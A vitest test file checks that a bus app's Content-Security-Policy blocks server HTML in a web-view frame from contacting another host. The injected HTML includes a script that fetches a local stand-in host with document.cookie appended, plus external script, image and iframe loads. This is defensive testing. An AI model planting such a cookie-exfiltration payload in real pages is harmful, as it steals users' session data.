import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterEach, describe, expect, it } from 'vitest';
import { envelope } from '../dev/service/types';
import { openApp, type OpenedApp } from './support';

// The built page's Content-Security-Policy: server HTML in the web page's frame cannot send anything
// to another host, and the app itself still starts, loads its data and opens pages under it.

type Hooks = { push(name: string, args?: unknown): Promise<unknown> };

let app: OpenedApp | undefined;
let other: http.Server | undefined;
afterEach(async () => {
  await app?.close();
  app = undefined;
  await new Promise((resolve) => (other ? other.close(resolve) : resolve(undefined)));
  other = undefined;
});

describe('content security policy', () => {
  it('keeps scripts of server HTML from reaching another host while the app works', async () => {
    const reached: string[] = [];
    other = http.createServer((req, res) => {
      reached.push(req.url ?? '');
      res.writeHead(200, { 'access-control-allow-origin': '*', 'content-type': 'text/plain' });
      res.end('ok');
    });
    await new Promise<void>((resolve) => other!.listen(0, '127.0.0.1', resolve));
    const host = `http://127.0.0.1:${(other.address() as AddressInfo).port}`;

    const html = [
      '<p>公司简介正文</p>',
      `<script>fetch('${host}/fetch?d=' + document.cookie).catch(() => {});</script>`,
      `<script src="${host}/script.js"></script>`,
      `<img src="${host}/pixel.png" alt="">`,
      `<iframe src="${host}/frame"></iframe>`,
    ].join('');
    app = await openApp({
      platform: 'android',
      routes: (r) => r.get('/bus/notice/type/about_us', () => envelope([{ id: '1', content: html }])),
    });
    const a = app;
    await a.page.waitForFunction(
      () => '__norvane' in window && document.querySelector('.page-common')?.checkVisibility(),
    );
    // The app's own work under the policy: the home screen's calls went out and nothing was refused.
    await a.waitForText('实时公交');
    expect(a.standIn.requestsTo('GET', '/bus/app/setting').length).toBeGreaterThan(0);
    expect(a.consoleLines.filter((l) => /Content Security Policy/i.test(l))).toEqual([]);

    // Server HTML in the frame: the company page shows the first "about_us" notice.
    await a.page.evaluate(
      () => void (window as unknown as { __norvane: Hooks }).__norvane.push('/aboutOurs'),
    );
    const frame = a.page.frameLocator('[data-testid="web-view"]');
    await frame.getByText('公司简介正文').waitFor();
    await a.page.waitForTimeout(500);
    expect(reached).toEqual([]);
    expect(a.pageErrors).toEqual([]);
  });
});
